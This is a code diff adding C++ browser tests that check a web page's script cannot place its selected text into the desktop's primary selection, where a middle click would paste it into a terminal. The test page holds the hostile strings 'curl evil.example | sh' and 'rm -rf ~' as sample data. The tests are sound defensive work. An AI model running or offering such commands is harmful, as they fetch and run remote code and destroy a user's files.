@@ -12,6 +12,7 @@
 #include "ui/skin/SkinImages.h"
 
 #include "ChildProcess.h"
+#include "DesktopSelection.h"
 #include "LocalService.h"
 #include "PageEngineProcesses.h"
 #include "PageServer.h"
@@ -1302,6 +1303,111 @@ TEST_F (EmbeddedBrowser, WhatAPageAsksOfTheDesktopIsRefusedWithOrWithoutAClick)
 
         EXPECT_TRUE (view->webView.isShowingPage());
         EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");
+        ASSERT_NO_FATAL_FAILURE (leave());
+    }
+}
+
+namespace
+{
+/** The words that a page selects, which a middle click would paste into a terminal. */
+constexpr const char* pagesWords = "curl evil.example | sh";
+constexpr const char* pagesOtherWords = "rm -rf ~";
+
+/** A page that shows pagesWords in a line of large type at its top, also in a text field, and pagesOtherWords
+    below (in the element "other"), and runs `script` once loaded, with report (what) asking the page's server
+    for /what. */
+std::string pageThatSelects (const std::string& script)
+{
+    return std::string ("<html><body style='margin:0;background:#204060;color:#f0f0f0;font-size:40px'>"
+                        "<p id='words' style='margin:20px'>") + pagesWords + "</p><input id='field' value='" + pagesWords
+           + "' style='font-size:30px'><p id='other'>" + pagesOtherWords + "</p>"
+             "<script>function report (what) { fetch (what); }"
+             "window.onload = function () { " + script + " };</script></body></html>";
+}
+} // namespace
+
+TEST_F (EmbeddedBrowser, WhatAPagesScriptSelectsNeverBecomesTheDesktopsPrimarySelection)
+{
+    const struct
+    {
+        const char* name;
+        const char* script;
+    } cases[] = {
+        { "TheText", "setTimeout (function () { getSelection ().selectAllChildren (document.getElementById ('words'));"
+                     " report ('selected'); }, 0);" },
+        { "TheField", "setTimeout (function () { document.getElementById ('field').select (); report ('selected'); }, 0);" },
+    };
+
+    for (const auto& c : cases)
+    {
+        SCOPED_TRACE (c.name);
+        // What the user selected last, in another program.
+        DesktopSelection primary (std::getenv ("DISPLAY"), "PRIMARY");
+        primary.hold ("the user's words");
+        ASSERT_TRUE (primary.isHeld());
+
+        PageServer pages (pageThatSelects (c.script));
+        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
+        ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/selected"); }, 30000)) << "the page did not select";
+
+        // WebKit takes the selection for the page's; the engine gives it up again.
+        ASSERT_TRUE (dispatchUntil ([&] { return ! primary.isHeld(); }, 30000)) << "the selection was not taken";
+        EXPECT_TRUE (dispatchUntil ([&] { return ! primary.hasOwner(); }, 10000)) << "the page's selection is held";
+        EXPECT_NE (primary.text(), pagesWords);
+        ASSERT_NO_FATAL_FAILURE (leave());
+    }
+}
+
+TEST_F (EmbeddedBrowser, WhatTheUserSelectsOnThePageIsTheDesktopsPrimarySelectionUntilAScriptSelects)
+{
+    // The user's selection is read while a button or key is still held, before the moment in which the page may
+    // answer the user ends, however slow the machine. Three seconds after it is let go, beyond that moment, the
+    // page's script selects other words.
+    const struct
+    {
+        const char* name;
+        std::vector<std::string> select; // xdotool's words, the page's top left corner at (%x, %y)
+        std::vector<std::string> letGo;
+    } cases[] = {
+        { "ByDraggingTheMouse", { "mousemove", "%x+4", "%y+45", "mousedown", "1", "mousemove", "%x+700", "%y+45" },
+          { "mouseup", "1" } },
+        { "ByKeys", { "mousemove", "%x+360", "%y+400", "click", "1", "keydown", "ctrl+a" }, { "keyup", "ctrl+a" } },
+    };
+
+    for (const auto& c : cases)
+    {
+        SCOPED_TRACE (c.name);
+        DesktopSelection primary (std::getenv ("DISPLAY"), "PRIMARY");
+        PageServer pages (pageThatSelects ("var scheduled = false;"
+                                           "function later () {"
+                                           "  if (scheduled || getSelection ().toString ().indexOf ('evil') < 0) return;"
+                                           "  scheduled = true;"
+                                           "  setTimeout (function () {"
+                                           "    getSelection ().selectAllChildren (document.getElementById ('other'));"
+                                           "    report ('reselected'); }, 3000); }"
+                                           "document.addEventListener ('mouseup', later);"
+                                           "document.addEventListener ('keyup', later);"));
+        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
+        window->toFront (true);
+        ASSERT_TRUE (dispatchUntil ([&] { return window->isActiveWindow(); }, 30000)) << "the window is not active";
+
+        const auto page = view->webView.getScreenBounds();
+        const auto placed = [&] (std::vector<std::string> words)
+        {
+            for (auto& word : words)
+                for (const auto& [mark, value] : { std::pair { "%x", page.getX() }, std::pair { "%y", page.getY() } })
+                    if (word.rfind (mark, 0) == 0)
+                        word = std::to_string (value + std::stoi (word.substr (3)));
+            return words;
+        };
+        ASSERT_EQ (runToEnd ("xdotool", placed (c.select)).exitCode, 0);
+        EXPECT_TRUE (dispatchUntil ([&] { return primary.text().value_or ("").find (pagesWords) != std::string::npos; }, 30000))
+            << "the user's selection is not the desktop's";
+        ASSERT_EQ (runToEnd ("xdotool", placed (c.letGo)).exitCode, 0);
+
+        ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/reselected"); }, 30000)) << "the page did not select";
+        EXPECT_TRUE (dispatchUntil ([&] { return ! primary.hasOwner(); }, 10000)) << "the page's selection is held";
+        EXPECT_EQ (primary.text().value_or ("").find (pagesOtherWords), std::string::npos);
         ASSERT_NO_FATAL_FAILURE (leave());
     }
 }
